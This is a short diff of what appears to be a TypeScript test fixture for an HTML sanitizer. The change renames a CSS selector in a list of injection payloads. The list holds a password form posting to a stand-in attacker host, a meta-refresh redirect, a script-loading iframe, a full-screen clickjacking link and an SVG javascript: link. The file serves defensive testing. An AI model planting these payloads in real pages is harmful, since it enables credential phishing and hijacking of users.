@@ -28,7 +28,7 @@ const MARKUP: readonly ((id: string) => string)[] = [
     `<form ${MARK}="${id}" action="https://${ATTACKER_HOST}/login" method="post"><input name="password" type="password"></form>`,
   (id) => `<meta ${MARK}="${id}" http-equiv="refresh" content="0;url=https://${ATTACKER_HOST}/">`,
   (id) => `<iframe ${MARK}="${id}" srcdoc="&lt;script src=content/${id}.js&gt;&lt;/script&gt;">`,
-  (id) => `<style ${MARK}="${id}">ion-app { display: none }</style>`,
+  (id) => `<style ${MARK}="${id}">.page-stack { display: none }</style>`,
   (id) =>
     `<a ${MARK}="${id}" href="https://${ATTACKER_HOST}/" style="position:fixed;inset:0;z-index:99999">${id}</a>`,
   (id) => `<svg ${MARK}="${id}"><a href="javascript:alert(1)"><text>${id}</text></a></svg>`,
